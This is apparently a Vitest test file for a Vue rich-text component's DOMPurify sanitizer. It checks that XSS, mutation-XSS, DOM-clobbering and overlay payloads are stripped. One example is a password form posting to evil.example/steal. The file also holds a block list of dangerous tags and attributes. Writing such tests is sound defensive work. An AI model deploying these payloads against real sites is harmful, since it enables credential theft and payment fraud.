// DOMPurify is only sound on a faithful DOM; happy-dom parses in ways it cannot sanitize.
// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import richtext, { sanitizeHtml } from './richtext.vue'

/**
 * Mounts the component and hands back its `.richtext` element. `format` is passed only when a test
 * gives one; otherwise the component's own formatting runs, which the fluid-style tests below rely
 * on. If the element is missing, reading `.element` throws, so every caller also proves that the
 * box was rendered.
 */
const render = (html: string, format?: (html: string) => string) =>
  mount(richtext, { props: format ? { html, format } : { html } }).find('.richtext').element as HTMLElement

/** Parses sanitized markup the way the page will, without the screen's formatting. */
const clean = (html: string): HTMLElement => {
  // Assigning to `innerHTML` parses the sanitized string a second time. Markup that looks harmless
  // as text but changes its structure when parsed again therefore shows up in the returned box.
  // The box is not attached to the page.
  const box = document.createElement('div')
  box.innerHTML = sanitizeHtml(html)
  return box
}

/** Anything in the result that could run code, leave the box or pass for one of the app's controls. */
const DANGEROUS = [
  'script',
  'style',
  'link',
  'meta',
  'base',
  'iframe',
  'frame',
  'object',
  'embed',
  'form',
  'input',
  'button',
  'select',
  'textarea',
  'option',
  'dialog',
  'details',
  'summary',
  'marquee',
  'audio',
  'video',
  'source',
  'track',
  'map',
  'area',
  'svg',
  'math',
  'template',
  'noscript',
  '[onerror]',
  '[onload]',
  '[onclick]',
  '[onmouseover]',
  '[onfocus]',
  '[formaction]',
  '[srcdoc]',
  '[class]',
  '[id]',
  '[name]',
  '[href^="javascript" i]',
  '[src^="javascript" i]',
  '[src^="data" i]',
].join(',')

describe('richtext', () => {
  it.each([
    ['<p>a</p><script>window.hacked = 1</script>', 'script'],
    ['<img src="x.jpg" onerror="window.hacked = 1">', '[onerror]'],
    ['<p onclick="window.hacked = 1">tap</p>', '[onclick]'],
    ['<a href="javascript:window.hacked=1">go</a>', '[href^="javascript"]'],
    ['<a href=" JaVaScRiPt:window.hacked=1">go</a>', '[href]'],
    ['<iframe src="https://evil.example"></iframe>', 'iframe'],
    ['<svg><script>window.hacked = 1</script></svg>', 'script'],
  ])('strips what could run code: %s', (html, selector) => {
    // Each row brings its own selector. The row with a leading space and mixed case asks for
    // `[href]`, because `[href^="javascript"]` would not match that spelling and the test would
    // pass with the address still there.
    expect(render(html).querySelector(selector)).toBeNull()
  })

  // Scripts, handlers, hostile addresses, parser tricks that turn harmless markup into live
  // markup once it is parsed again, and layers that would sit over the payment panel.
  it.each([
    ['script variants', '<SCRIPT SRC=//evil.example/x.js></SCRIPT><scr<script>ipt>x</script>'],
    [
      'handlers on allowed tags',
      '<p onmouseover="x()">a</p><img src="/a.png" onload="x()"><b onfocus=x() tabindex=0>b</b>',
    ],
    [
      'javascript: with entities and breaks',
      '<a href="jav&#x09;ascript:x()">a</a><a href="&#106;avascript:x()">b</a><a href="java\nscript:x()">c</a>',
    ],
    [
      'data: and vbscript: addresses',
      '<img src="data:image/svg+xml,<svg onload=x()>"><a href="data:text/html,<script>x()</script>">a</a><a href="vbscript:x">b</a>',
    ],
    ['mXSS through MathML', '<math><mtext><table><mglyph><style><img src=x onerror=x()>'],
    ['mXSS through noscript', '<noscript><p title="</noscript><img src=x onerror=x()>">'],
    [
      'mXSS through a form in MathML',
      '<form><math><mtext></form><form><mglyph><style></math><img src onerror=x()>',
    ],
    ['mXSS through SVG foreign content', '<svg></p><style><a id="</style><img src=1 onerror=x()>">'],
    [
      'template and srcdoc',
      '<template><img src=x onerror=x()></template><iframe srcdoc="<script>x()</script>"></iframe>',
    ],
    [
      'a full-screen layer with a fake pay button',
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff"><button class="paypanel__confirm">确认支付</button></div>',
    ],
    [
      'a password form',
      '<form action="https://evil.example/steal" method="post"><input type="password" name="pw"><input type="submit" value="确认"></form>',
    ],
    ['a style sheet that restyles the app', '<style>.paypanel{display:none}</style><p>x</p>'],
    [
      'form-like and moving elements',
      '<select><option>1</option></select><textarea>t</textarea><dialog open>d</dialog><details open><summary>s</summary></details><marquee>m</marquee>',
    ],
    [
      'media',
      '<audio src="/a.mp3" autoplay></audio><video src="/v.mp4" autoplay></video><source src="/x"><track src="/t">',
    ],
    [
      'image maps',
      '<img src="/a.png" usemap="#m"><map name="m"><area href="https://evil.example" target="_blank" shape="default"></map>',
    ],
    [
      'SVG and MathML links',
      '<svg><a xlink:href="https://evil.example" target="_blank"><text>t</text></a></svg><math href="https://evil.example">m</math>',
    ],
    [
      'a base address and meta refresh',
      '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example"><link rel="stylesheet" href="/x.css">',
    ],
    [
      'clobbering names',
      '<img name="getElementById" id="location" class="paypanel" src="/a.png"><a id="hasLogin" href="/x">a</a>',
    ],
  ])('renders %s harmlessly', (_what, html) => {
    // `clean` leaves the component's formatting out, so the result depends on `sanitizeHtml` and
    // the second parse alone. The mXSS rows need that second parse to mean anything.
    const root = clean(html)
    // One query covers the whole list, so a single leftover tag or attribute fails the row.
    // Allowed elements may stay: in the clobbering row `img` and `a` can survive, but not with
    // `name`, `id` or `class`.
    expect(root.querySelector(DANGEROUS)).toBeNull()
    // A surviving style attribute is allowed as long as it names no layering property. The pattern
    // matches parts of words, so `text-transform` or `background-position` would fail here too.
    for (const element of Array.from(root.querySelectorAll('[style]')))
      expect(element.getAttribute('style')).not.toMatch(/position|z-index|inset|transform/)
  })

  it('keeps the text of what it drops', () => {
    const root = clean('<form><button>确认支付</button></form><marquee>公告</marquee>')
    // The form, button and marquee go but their text moves up into the box in source order, with
    // nothing put between the two pieces.
    expect(root.textContent).toBe('确认支付公告')
  })

  it('keeps what the server writes: formatting, lists, tables, headings, pictures, links', () => {
    const html =
      '<h3>规则</h3><p><b>粗</b><strong>强</strong><i>斜</i><em>重</em><u>下</u><s>删</s><sup>1</sup><br></p>' +
      '<ul><li>一</li></ul><ol><li>二</li></ol><table><thead><tr><th>赏</th></tr></thead><tbody><tr><td colspan="2">A</td></tr></tbody></table>' +
      '<blockquote>引</blockquote><hr><img src="https://cdn.example/a.jpg" alt="a"><img src="/oss/b.png"><a href="https://a.example">a</a>'
    const root = clean(html)
    // The tag is also passed as the assertion's message, so a failure names the element that went
    // missing.
    for (const tag of [
      'h3',
      'b',
      'strong',
      'i',
      'em',
      'u',
      's',
      'sup',
      'br',
      'ul',
      'ol',
      'li',
      'table',
      'th',
      'td',
      'blockquote',
      'hr',
      'img',
      'a',
    ])
      expect(root.querySelector(tag), tag).not.toBeNull()
    // Attributes are filtered separately from tags; losing `colspan` would keep the cell but break
    // the table's shape.
    expect(root.querySelector('td')?.getAttribute('colspan')).toBe('2')
    // `getAttribute` returns the address as written. The `src` property would resolve `/oss/b.png`
    // against the page's address and never equal the expected text.
    expect(Array.from(root.querySelectorAll('img'), (img) => img.getAttribute('src'))).toEqual([
      'https://cdn.example/a.jpg',
      '/oss/b.png',
    ])
    // A picture without a description is marked decorative rather than read out by its address.
    expect(Array.from(root.querySelectorAll('img'), (img) => img.getAttribute('alt'))).toEqual(['a', ''])
  })

  // Kept are http and https addresses and paths that start with a single slash. The three
  // `evil.example` rows all lead to another host, since URL parsing reads a backslash as a slash
  // and drops tabs. A bare `a.jpg` is refused as well.
  it.each([
    ['https://cdn.example/a.jpg', true],
    ['http://cdn.example/a.jpg', true],
    ['/oss/a.jpg', true],
    ['//evil.example/a.jpg', false],
    ['/\\evil.example/a.jpg', false],
    ['/\t/evil.example/a.jpg', false],
    ['a.jpg', false],
    ['data:image/png;base64,AAAA', false],
    ['blob:https://x/1', false],
    ['javascript:x()', false],
  ])('a picture at %s is kept: %s', (src, kept) => {
    const img = clean(`<img src="${src}">`).querySelector('img')
    // A refused picture may lose only its `src` or be dropped as a whole; `?? null` accepts both.
    // A kept address must come through unchanged.
    expect(img?.getAttribute('src') ?? null).toBe(kept ? src : null)
  })

  // An empty string in the expected values means the property must be gone, because
  // `getPropertyValue` returns '' for a property that is not set.
  it.each([
    ['color:red', { color: 'red' }],
    [
      'color:#c00;font-size:14px;font-weight:bold',
      { color: 'rgb(204, 0, 0)', 'font-size': '14px', 'font-weight': 'bold' },
    ],
    [
      'text-align:center;margin:0 auto;padding:4px 8px',
      { 'text-align': 'center', 'margin-top': '0px', 'padding-left': '8px' },
    ],
    [
      'max-width:100%;height:auto;display:inline-block',
      { 'max-width': '100%', height: 'auto', display: 'inline-block' },
    ],
    [
      'position:fixed;top:0;left:0;z-index:9999;color:red',
      { color: 'red', position: '', top: '', 'z-index': '' },
    ],
    ['position:absolute;transform:scale(10);color:blue', { color: 'blue', position: '', transform: '' }],
    ['width:2000px;height:3000px;min-height:100vh', { width: '', height: '', 'min-height': '' }],
    ['width:50%', { width: '50%' }],
    ['font-size:400px', { 'font-size': '' }],
    ['margin-top:-500px;color:red', { 'margin-top': '', color: 'red' }],
    [
      'background:url(https://evil.example/fake-button.png);background-color:#fff',
      { 'background-image': '', 'background-color': 'rgb(255, 255, 255)' },
    ],
    ['color:red !important', { color: 'red' }],
    ['opacity:0;pointer-events:none;cursor:pointer', { opacity: '', 'pointer-events': '', cursor: '' }],
  ])('an inline style %s keeps only what is layout-safe', (css, expected) => {
    // Reading through the parsed style normalizes values, so expectations use that form: `#c00`
    // becomes `rgb(204, 0, 0)`, and `margin:0 auto` is seen as a `margin-top` of `0px`.
    const p = clean(`<p style="${css}">x</p>`).querySelector('p') as HTMLElement
    // Only the properties a row lists are compared, so a new row has to name what must vanish as
    // well as what must stay.
    for (const [property, value] of Object.entries(expected))
      expect(p.style.getPropertyValue(property), property).toBe(value)
    // `getPropertyValue` gives `red` with or without a priority, so `!important` can only be
    // noticed in the attribute's text. A paragraph with no style left counts as an empty string.
    expect(p.getAttribute('style') ?? '').not.toContain('important')
  })

  it('drops a style attribute with nothing safe in it', () => {
    // A missing paragraph would give undefined rather than false, so this also checks that the
    // paragraph itself survives and no empty `style` is left on it.
    expect(clean('<p style="position:fixed;inset:0">x</p>').querySelector('p')?.hasAttribute('style')).toBe(
      false,
    )
  })

  it('keeps pictures and gives them the fluid style', () => {
    // `render` is needed here, since the fluid style comes from the component's formatting and not
    // from `sanitizeHtml`.
    const img = render(
      '<p style="width:750px;color:red">x</p><img src="https://cdn.example/a.jpg" width="800">',
    ).querySelector('img') as HTMLImageElement
    expect(img.getAttribute('src')).toBe('https://cdn.example/a.jpg')
    // The fixed width of 800 has to go from the attribute, leaving the size to the inline style
    // checked next.
    expect(img.getAttribute('width')).toBeNull()
    expect([img.style.maxWidth, img.style.height, img.style.display]).toEqual([
      '100%',
      'auto',
      'inline-block',
    ])
  })

  it('keeps inline styles after fitting their widths', () => {
    const p = render('<p style="width:750px;color:red">x</p>').querySelector('p') as HTMLElement
    // The pixel width is exchanged for `max-width:100%`, while the colour beside it stays. Both
    // remaining properties must also be ones the sanitizer lets through.
    expect([p.style.maxWidth, p.style.color, p.style.width]).toEqual(['100%', 'red', ''])
  })

  it('keeps links and cuts every one off from the app', () => {
    const root = render('<a href="https://a.example" target="_blank">a</a><a href="/pagesA/index/help">b</a>')
    const [outside, inside] = Array.from(root.querySelectorAll('a'))
    expect(outside?.getAttribute('target')).toBe('_blank')
    // `noopener` keeps the opened page from reaching this window through `window.opener`, and
    // `noreferrer` withholds the address it came from. The in-app link gets the same value
    // although it opens no new window.
    expect(outside?.getAttribute('rel')).toBe('noopener noreferrer')
    expect(inside?.getAttribute('href')).toBe('/pagesA/index/help')
    expect(inside?.getAttribute('rel')).toBe('noopener noreferrer')
  })

  // Only the exact lowercase `_blank` is kept. `_BLANK` is removed although browsers ignore case
  // in that keyword, and so are `_top`, `_parent` and a named window, which could replace the app
  // or reuse one of its windows.
  it.each([
    ['<a href="https://a.example" target="_blank" rel="opener">a</a>', '_blank'],
    ['<a href="https://a.example" target="_BLANK">a</a>', null],
    ['<a href="https://a.example" target="_top">a</a>', null],
    ['<a href="https://a.example" target="_parent">a</a>', null],
    ['<a href="https://a.example" target="app">a</a>', null],
    ['<a href="https://a.example" rel="opener" target=_blank>a</a>', '_blank'],
  ])('a new-window link %s opens without a way back', (html, target) => {
    const link = clean(html).querySelector('a') as HTMLAnchorElement
    expect(link.getAttribute('target')).toBe(target)
    // The whole value is compared, so an `opener` written in the markup must be replaced and not
    // merely added to.
    expect(link.getAttribute('rel')).toBe('noopener noreferrer')
  })

  it("sanitizes a screen's own format as well", () => {
    // The picture is added by the format function itself, so its handler can only disappear if
    // sanitizing runs on the function's output and not just on the `html` prop.
    const root = render('<b>x</b>', (html) => html + '<img src="/y.jpg" onerror="window.hacked = 1">')
    expect(root.querySelector('b')?.textContent).toBe('x')
    expect(root.querySelector('img')?.getAttribute('src')).toBe('/y.jpg')
    expect(root.querySelector('[onerror]')).toBeNull()
    // A screen's own format takes the place of the default one, so the picture gets no fluid style
    // here.
    expect(root.querySelector('img')?.getAttribute('style')).toBeNull()
  })

  it('shows nothing for empty text', () => {
    // The box stays in the page but holds nothing, not even an empty paragraph.
    expect(render('').innerHTML).toBe('')
  })
})
